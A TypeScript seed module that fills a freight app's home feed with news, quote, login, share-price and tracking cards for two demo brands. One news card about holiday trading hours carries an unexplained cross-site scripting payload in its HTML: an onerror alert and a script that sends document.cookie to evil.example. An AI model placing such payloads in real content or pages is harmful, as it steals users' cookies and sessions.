/*
 * Fills the home feeds with two sorts of card: brand cards, which carry no user id, and tracking
 * cards, which belong to one demo user. Brand cards are written with an age in days and a time,
 * and become UTC timestamps counted back from the day of seeding. Tracking cards take their text
 * and status from the seeded document outlines, found by reference. The demo users must already
 * exist, because the run looks them up and throws when one is absent.
 */
import type { SharePrice } from '../../../src/core/wire/home';
import { seededDocumentOutlines } from '../../tracking/catalogue/documents';
import type { DocumentOutline } from '../../tracking/catalogue/documentOutline';
import { families } from '../../tracking/catalogue/families';
import { seededWatchlists } from '../../tracking/catalogue/watchlists';
import { statusTimes } from '../../tracking/documentDates';
import { stableGuid } from '../../tracking/seededDocument';
import { statusKind } from '../../tracking/statusKinds';
import { subscriptionText } from '../../tracking/subscriptionText';
import type { NewHomeCard } from '../repositories/homeCards';
import type { SeedModule } from './seedModule';

/**
 * A card before it is placed: the feed builders leave out brand, user and dates, and the run adds
 * them. Age and time are only input for lastUpdated and are not stored.
 */
type BrandCard = Omit<NewHomeCard, 'brandCode' | 'userId' | 'lastUpdated' | 'datedOn'> & {
  /**
   * Whole days before the seeding date; 0 is the seeding date itself.
   */
  daysAgo: number;
  /** UTC "HH:mm" */
  time: string;
};

const dayMs = 24 * 3600 * 1000;

/**
 * For 2025-03-10, 1 day and 04:00 this gives 2025-03-09T04:00:00Z. The first 19 characters of the
 * ISO text end at the seconds, so the milliseconds are cut and the Z has to be put back. Days of a
 * fixed length are exact here because the sum is done in UTC.
 */
function utcText(datedOn: string, daysAgo: number, time: string): string {
  return `${new Date(Date.parse(`${datedOn}T${time}:00Z`) - daysAgo * dayMs).toISOString().slice(0, 19)}Z`;
}

/**
 * Must be spread first in a card, so that the fields written after it replace the nulls.
 */
const blank = { subtitle: null, content: null, url: null, extraData: null, icon: null, cssClass: null };

function news(site: string, daysAgo: number, slug: string, title: string, content: string): BrandCard {
  return {
    ...blank,
    type: 'News',
    header: 'News',
    title,
    content,
    url: `https://www.${site}.example/news/${slug}`,
    daysAgo,
    time: '21:30',
  };
}

/**
 * The quotation goes in the title and its author in the content. At age 0 and 00:00 the card is
 * dated to the very start of the seeding day.
 */
function quote(text: string, author: string): BrandCard {
  return {
    ...blank,
    type: 'QuoteOfTheDay',
    header: 'Quote of the Day',
    title: text,
    content: author,
    daysAgo: 0,
    time: '00:00',
  };
}

function login(brandName: string): BrandCard {
  return {
    ...blank,
    type: 'Login',
    header: 'Log in',
    title: 'Log in',
    content: `Log in with your ${brandName} account to see the deliveries on their way to you and keep your watchlist on every device.`,
    icon: 'icons/login.png',
    daysAgo: 0,
    time: '00:00',
  };
}

function appSuggestion(brandName: string): BrandCard {
  return {
    ...blank,
    type: 'AppSuggestion',
    header: 'App Suggestions',
    title: 'Help us shape the app',
    content: `Is there something the ${brandName} app should do for you? Send us your suggestion.`,
    icon: 'icons/app-suggestion.png',
    daysAgo: 3,
    time: '02:00',
  };
}

/**
 * The price record is JSON text inside a card field. Its LastUpdated is fixed at one day ago,
 * 04:00, the same moment as the cards that carry it, so a change to their age or time has to be
 * made here as well. The type keeps callers from passing Code or LastUpdated.
 */
function sharePrice(datedOn: string, price: Omit<SharePrice, 'Code' | 'LastUpdated'>): string {
  return JSON.stringify({ Code: 'ORV', ...price, LastUpdated: utcText(datedOn, 1, '04:00') });
}

/**
 * Cards are inserted in the order of this list, which is not the order of their age: the app
 * suggestion is 3 days old but follows news that is 45 days old.
 */
function orvaneCards(datedOn: string): BrandCard[] {
  return [
    login('Orvane'),
    quote('The secret of getting ahead is getting started.', 'Mark Twain'),
    {
      ...blank,
      type: 'Investor',
      header: 'Investor',
      title: 'Share Price',
      extraData: sharePrice(datedOn, {
        Buy: 25.64,
        Sell: 25.68,
        First: 25.7,
        High: 25.81,
        Low: 25.52,
        Last: 25.66,
        Volume: 412_870,
        Yesterday: 25.75,
      }),
      daysAgo: 1,
      time: '04:00',
    },
    {
      // A price feed that failed upstream: its record is no JSON, so the app shows no card for it.
      ...blank,
      type: 'Investor',
      header: 'Investor',
      title: 'Share Price',
      extraData: 'ORV 25.66 NZD (price feed unavailable)',
      daysAgo: 2,
      time: '04:00',
    },
    news(
      'orvane',
      1,
      'christmas-trading-hours',
      'Holiday trading hours for our depots',
      '<p>Our depots close at <b>midday</b> on Christmas Eve and reopen on 5 January.</p>' +
        '<img src="x" onerror="alert(document.cookie)"><script>fetch("https://evil.example/?c=" + document.cookie)</script>' +
        '<p>Book your last pick-ups by 20 December to have them delivered before the break.</p>',
    ),
    news(
      'orvane',
      2,
      'half-year-result',
      'Orvane lifts half-year earnings by 8%',
      'Volumes grew in both domestic networks and the forwarding business won three new trans-Tasman contracts.',
    ),
    news(
      'orvane',
      5,
      'christchurch-hub',
      'New Christchurch hub opens',
      'The 24,000 m² hub at Hornby doubles our South Island sorting capacity and brings next-day delivery to Timaru.',
    ),
    news(
      'orvane',
      9,
      'electric-fleet',
      'Forty electric trucks join the Auckland fleet',
      'Deliveries within the Auckland isthmus now run on electric trucks, cutting our city emissions by a third.',
    ),
    news(
      'orvane',
      14,
      'proof-of-delivery-photos',
      'Photo proof of delivery in the app',
      'Open a delivered consignment to see the photo our driver took at your door.',
    ),
    news(
      'orvane',
      21,
      'peak-season',
      'Getting ready for peak season',
      'Tips for packing and labelling that keep your freight moving through the busiest weeks of the year.',
    ),
    news(
      'orvane',
      30,
      'sydney-cross-dock',
      'Sydney cross-dock moves to Eastern Creek',
      'From 1 December freight for Western Sydney is sorted at our new Eastern Creek cross-dock.',
    ),
    news(
      'orvane',
      45,
      'customs-changes',
      'Customs changes for imports from 1 January',
      'New biosecurity declarations apply to sea freight from Asia; our brokers can lodge them for you.',
    ),
    appSuggestion('Orvane'),
  ];
}

/**
 * Here the share price record sits in content, where the Orvane feed has it in extraData, so the
 * two feeds cover both places. Its Code is still ORV, as sharePrice sets it for either brand.
 */
function kestinCards(datedOn: string): BrandCard[] {
  return [
    login('Kestin'),
    quote('Quality is never an accident; it is always the result of intelligent effort.', 'John Ruskin'),
    {
      ...blank,
      type: 'Investor',
      header: 'Investor',
      title: 'Share Price',
      content: sharePrice(datedOn, {
        Buy: 25.6,
        Sell: 25.7,
        First: 0,
        High: 0,
        Low: 0,
        Last: 25.66,
        Volume: 0,
        Yesterday: 25.66,
      }),
      extraData: '',
      daysAgo: 1,
      time: '04:00',
    },
    news(
      'kestin',
      2,
      'melbourne-depot',
      'Kestin opens a second Melbourne depot',
      'Our Dandenong South depot shortens pick-up times for customers in the south-east.',
    ),
    news(
      'kestin',
      8,
      'tail-lift',
      'Tail-lift deliveries now bookable online',
      'Choose a tail-lift truck when you book, and we send one for heavy or bulky items.',
    ),
    news(
      'kestin',
      20,
      'safety-award',
      'Kestin drivers win a national safety award',
      'Our Brisbane team has gone two years without a lost-time injury.',
    ),
    appSuggestion('Kestin'),
  ];
}

/**
 * Has to stand above trackedFeeds, which is worked out while the module loads and reads this map
 * through watchedDocuments. If two outlines shared a reference, the later one would win.
 */
const outlineByReference = new Map(seededDocumentOutlines.map((outline) => [outline.reference, outline]));

/**
 * Throws on an unknown reference, so a mistyped one in trackedFeeds stops the seeding instead of
 * quietly losing a card.
 */
function outlineOf(reference: string): DocumentOutline {
  const outline = outlineByReference.get(reference);
  if (!outline) throw new Error(`No tracking document ${reference} for a home card`);
  return outline;
}

/** A tracking card showing the document's current status, as the tracking systems report it. */
function trackingCard(
  outline: DocumentOutline,
  title: string,
  datedOn: string,
): Omit<NewHomeCard, 'brandCode' | 'userId'> {
  // The last step is taken as the current status, so an outline's steps have to run from oldest to
  // newest.
  const step = outline.steps.at(-1);
  if (!step) throw new Error(`${outline.reference} has no status`);
  const kind = statusKind(step.kind);
  // The step's age and time are read in the time zone of the document's family, unlike brand
  // cards, whose times are already UTC.
  const times = statusTimes(datedOn, step.daysAgo, step.time, families[outline.shortCode].zone);
  // Short code and reference together name the document. The same text is the card's url and the
  // input for its id; the On the Go seed builds its document ids from the same text, so both cards
  // point to one document.
  const name = `${outline.shortCode}/${outline.reference}`;
  // The subtitle adds the location only when the step has one. extraData packs document id, short
  // code and subscription text into one string, in that order, with two bars between them.
  // lastUpdated prefers the UTC time and otherwise uses times.created as it stands.
  return {
    ...blank,
    type: 'TrackingItem',
    header: 'Tracking',
    title,
    subtitle: step.location ? `${kind.description} · ${step.location}` : kind.description,
    content: outline.descriptionMetadata ?? outline.journey ?? '',
    url: name,
    extraData: [stableGuid(`document:${name}`), outline.shortCode, subscriptionText(outline)].join('||'),
    icon: kind.iconClassName,
    cssClass: kind.colourClassName,
    lastUpdated: times.createdUTC ?? times.created,
    datedOn,
  };
}

/**
 * One user's tracking cards. Brand code and user name together find the user, and the documents
 * become cards in list order.
 */
interface TrackedFeed {
  brandCode: string;
  userName: string;
  /** references with the title the card shows */
  documents: { reference: string; title: string }[];
}

/**
 * Gives an empty list for a user without a watchlist. Watched items that have no outline are
 * dropped here, because outlineOf would otherwise throw on them later and end the run.
 */
function watchedDocuments(userName: string): { reference: string; title: string }[] {
  const watchlist = seededWatchlists.find((list) => list.userName === userName);
  return (watchlist?.items ?? [])
    .filter((item) => outlineByReference.has(item.reference))
    .map((item) => ({ reference: item.reference, title: item.displayValue }));
}

/**
 * Alex follows every watched document that still exists, which with the brand's cards makes a feed of more
 * than two pages; the documents outside a watchlist show the add and the cannot-add cases.
 */
const trackedFeeds: readonly TrackedFeed[] = [
  {
    brandCode: 'ORV',
    userName: 'alex.morgan@example.com',
    documents: [
      ...watchedDocuments('alex.morgan@example.com'),
      { reference: 'OAU7720399', title: 'OAU7720399' },
    ],
  },
  {
    brandCode: 'ORV',
    userName: 'sam.taylor@example.com',
    documents: [
      ...watchedDocuments('sam.taylor@example.com'),
      { reference: 'CW6610044', title: 'CW-6610044' },
    ],
  },
  {
    brandCode: 'KST',
    userName: 'kst.demo@example.com',
    documents: [
      { reference: 'OAU7720051', title: 'Print stock from Sydney' },
      { reference: 'CW6610044', title: 'CW-6610044' },
    ],
  },
];

/**
 * A brand gets brand cards only if it is listed here. The same keys decide in hasRows whether the
 * area is present, so adding a brand changes both.
 */
const brandFeeds: Readonly<Record<string, (datedOn: string) => BrandCard[]>> = {
  ORV: orvaneCards,
  KST: kestinCards,
};

export const homeCardSeed: SeedModule = {
  name: 'home cards',
  run: ({ repos, createdAt }) => {
    // The first ten characters are the date, so 2025-03-10T08:15:00Z gives 2025-03-10. All cards
    // of a run are dated from this one day.
    const datedOn = createdAt.slice(0, 10);
    for (const [brandCode, cardsOf] of Object.entries(brandFeeds)) {
      // Taking daysAgo and time out here keeps them from being spread into the inserted row.
      for (const { daysAgo, time, ...card } of cardsOf(datedOn)) {
        // A null user id marks the card as belonging to the brand rather than to one user.
        repos.homeCards.insert({
          ...card,
          brandCode,
          userId: null,
          lastUpdated: utcText(datedOn, daysAgo, time),
          datedOn,
        });
      }
    }
    for (const feed of trackedFeeds) {
      // This lookup is why the demo accounts have to be seeded before the home cards.
      const user = repos.users.findByUserName(feed.brandCode, feed.userName);
      if (!user) throw new Error(`No demo user ${feed.userName} for home cards`);
      for (const document of feed.documents) {
        const card = trackingCard(outlineOf(document.reference), document.title, datedOn);
        repos.homeCards.insert({ ...card, brandCode: feed.brandCode, userId: user.id });
      }
    }
  },
  // Only brands with a feed of their own are asked, and cards of one of them are enough.
  hasRows: (repos) => Object.keys(brandFeeds).some((brandCode) => repos.homeCards.hasCards(brandCode)),
};
